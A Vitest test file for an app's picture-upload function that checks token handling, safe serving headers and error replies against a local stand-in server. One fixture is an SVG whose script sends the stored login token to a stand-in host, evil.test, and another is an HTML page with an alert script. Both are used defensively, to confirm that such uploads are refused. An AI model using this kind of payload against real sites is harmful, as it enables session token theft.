// @vitest-environment node
import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import { startServer, type RunningServer } from '../../devserver/server'

/**
 * Holds the login token that uploadPicture reads through getToken.
 */
const storage = new Map<string, string>()
const toast = vi.fn()

// The real multipart upload over fetch, against the stand-in server; only the
// device storage and the toast are stand-ins.
vi.mock('@/platform', async () => ({
  ...(await import('@/platform/network')),
  // A missing key gives '', which uploadPicture takes as no token and so sends no token header.
  getStorageSync: (key: string) => storage.get(key) ?? '',
  setStorageSync: (key: string, value: string) => (storage.set(key, value), true),
  removeStorageSync: (key: string) => storage.delete(key),
  showToast: (o: { title: string }) => toast(o.title),
}))

let server: RunningServer
/**
 * These two declarations use types alone, so neither module loads before beforeAll has set the
 * server's address.
 */
let uploadPicture: typeof import('./upload').uploadPicture
let registerFile: typeof import('@/platform/network').registerFile

const PNG = Buffer.from('89504e470d0a1a0a0000000d4948445200000001000000010806000000', 'hex')

beforeAll(async () => {
  // Port 0 lets the system pick a free port, so the address is known only once the server has
  // started.
  server = await startServer({ port: 0 })
  // The address is stubbed before upload is imported, because a constant computed while its config
  // loads would not see a later change.
  vi.stubEnv('VITE_HTTP_REQUEST_URL', `${server.url}api`)
  ;({ uploadPicture } = await import('./upload'))
  ;({ registerFile } = await import('@/platform/network'))
})
afterAll(async () => {
  vi.unstubAllEnvs()
  await server.close()
})

beforeEach(async () => {
  // The tests read the server's log, uploads and faults as if from zero, so the reset comes first
  // and the login that supplies this test's token follows it.
  server.standIn.reset()
  toast.mockReset()
  const reply = await fetch(`${server.url}api/loginApp`, {
    method: 'POST',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    body: 'accountName=13800138000&code=veltora123',
  }).then((r) => r.json())
  storage.set('LOGIN_STATUS', reply.data.token)
})

const picture = () => registerFile(new File([PNG], 'avatar.png', { type: 'image/png' }))

describe('picture upload', () => {
  it('sends the file, the bucket and the cached token, and gives the stored picture URL', async () => {
    const url = await uploadPicture(picture(), 'headimg')
    // Fetching the returned URL proves that it leads to the stored picture, and the byte
    // comparison that nothing was altered on the way.
    const stored = await fetch(url)
    expect(stored.headers.get('content-type')).toBe('image/png')
    expect(Buffer.from(await stored.arrayBuffer())).toEqual(PNG)
    // The log also holds the login request, so it is narrowed to uploads before the first entry is
    // taken.
    const [entry] = server.standIn.log.filter((e) => e.path === 'uploadImage')
    expect(entry).toMatchObject({ method: 'POST', accessToken: storage.get('LOGIN_STATUS'), fields: { bucket: 'headimg' }, files: ['file'] })
    expect(toast).not.toHaveBeenCalled()
    // Served as a picture only: never sniffed into a page, never run.
    expect(stored.headers.get('x-content-type-options')).toBe('nosniff')
    expect(stored.headers.get('content-security-policy')).toBe("sandbox; default-src 'none'")
  })

  // SVG can carry script. It is sent once under its own type and once as image/png, so a check of
  // the declared type alone would fail the second row.
  const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?"+localStorage.LOGIN_STATUS)</script></svg>'
  it.each([
    ['an SVG picture', new File([SVG], 'ident.svg', { type: 'image/svg+xml' })],
    ['an SVG that calls itself a PNG', new File([SVG], 'ident.png', { type: 'image/png' })],
    ['a web page', new File(['<html><script>alert(1)</script></html>'], 'ident.html', { type: 'text/html' })],
    ['a file without a type', new File([PNG], 'ident')],
  ])('refuses %s and stores nothing', async (_name, file) => {
    // upload.ts does not hold this message, so it has to arrive as errMsg in a reply; an error
    // thrown by uploadFile itself would have become 上传失败.
    await expect(uploadPicture(registerFile(file), 'ident')).rejects.toThrow('只能上传图片')
    expect(toast).toHaveBeenCalledWith('只能上传图片')
    expect(server.standIn.state.uploads.size).toBe(0)
  })

  it.each([
    ['a refusal shows its message', { kind: 'refuse', message: '图片过大' }, '图片过大'],
    ['a reply that is no JSON', { kind: 'notJson' }, '上传失败'],
    ['an envelope without a URL', { kind: 'http500ok' }, '上传失败'],
    ['a crashed server', { kind: 'http500' }, '服务器错误'],
    ['an empty reply', { kind: 'empty' }, '上传失败'],
    ['a dropped connection', { kind: 'drop' }, '上传失败'],
  ] as const)('%s: rejects, never a URL', async (_name, fault, shown) => {
    server.standIn.faults.set('uploadImage', { ...fault })
    await expect(uploadPicture(picture(), 'feedback')).rejects.toThrow(shown)
    expect(toast).toHaveBeenCalledWith(shown)
  })

  it('leaves telling the member to a caller that asks for it', async () => {
    server.standIn.faults.set('uploadImage', { kind: 'refuse', message: '图片过大' })
    // silent skips the toast alone; the promise still rejects with the server's message for the
    // caller to use.
    await expect(uploadPicture(picture(), 'ident', { silent: true })).rejects.toThrow('图片过大')
    expect(toast).not.toHaveBeenCalled()
  })

  it('without a login the refusal is the failure', async () => {
    storage.delete('LOGIN_STATUS')
    await expect(uploadPicture(picture(), 'ident')).rejects.toThrow('登录过期')
    // Without a token the header is left out rather than sent empty, hence null and not ''.
    expect(server.standIn.log.at(-1)?.accessToken).toBeNull()
  })
})
